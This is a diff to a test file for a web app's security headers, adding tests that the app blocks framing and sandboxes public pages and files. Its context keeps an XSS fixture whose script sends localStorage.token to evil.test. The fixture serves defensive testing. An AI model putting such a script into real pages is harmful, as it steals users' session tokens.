@@ -3,7 +3,7 @@ import os from 'node:os';
 import path from 'node:path';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { brenmoorProfile, demoAccounts } from '../seed/brenmoor';
-import { brenmoorFolders } from '../seed/brenmoor-feed';
+import { brenmoorContent, brenmoorFolders } from '../seed/brenmoor-feed';
 import { defaultSettings } from '../src/settings';
 import { buildTestApp, signIn, type TestApp } from './support/test-app';
 
@@ -11,6 +11,7 @@ const adminToken = 'admin-token-for-the-file-tests';
 const hostilePage =
   '<!doctype html><script>fetch("https://evil.test/?" + localStorage.token)</script>';
 const hostileSvg = '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>';
+const sharedItem = brenmoorContent.find((item) => item['title'] === 'First quarter results')!;
 const seedContent = path.join(defaultSettings.filesDir, 'content');
 const seedPublic = path.join(defaultSettings.filesDir, 'public');
 
@@ -172,6 +173,42 @@ describe('headers on every answer', () => {
       );
     }
   });
+
+  it.each([
+    ['the share page', `/share/contentshare.html?id=${sharedItem._id}`, 200],
+    ['the share page of an unknown item', `/share/contentshare.html?id=${'0'.repeat(24)}`, 404],
+    ['a refused outside page', `/files/page/${sharedItem._id}?expires=1&signature=x`, 403],
+  ])('lets no site frame %s', async (_case, url, status) => {
+    const response = await (await serviceWith({})).inject({ url });
+
+    expect(response.statusCode).toBe(status);
+    expect(response.headers['content-security-policy']).toContain("frame-ancestors 'none'");
+    expect(response.headers['x-frame-options']).toBe('DENY');
+  });
+
+  it.each([
+    ['files on the app origin', {}, "frame-ancestors 'self' http://127.0.0.1:8080"],
+    [
+      'files on an origin of their own',
+      { publicUrl: 'https://feed.example.test/', filesUrl: 'https://files.example.test' },
+      "frame-ancestors 'self' https://feed.example.test",
+    ],
+  ])(
+    'lets only the app frame its public pages and files, with %s',
+    async (_case, options, policy) => {
+      const app = await serviceWith(options);
+      for (const url of [
+        '/files/public/canteen-menu.html',
+        '/files/public/missing.html',
+        `/files/content/${sharedItem._id}/q1-results.pdf?expires=1&signature=x`,
+      ]) {
+        const response = await app.inject({ url });
+        expect(response.headers['content-security-policy']).toMatch(/^sandbox;/);
+        expect(response.headers['content-security-policy']).toContain(policy);
+        expect(response.headers['x-frame-options']).toBe('SAMEORIGIN');
+      }
+    },
+  );
 
   it('hands out file addresses on the files origin when one is set', async () => {
     const app = await serviceWith({ filesUrl: 'https://files.example.test/' });
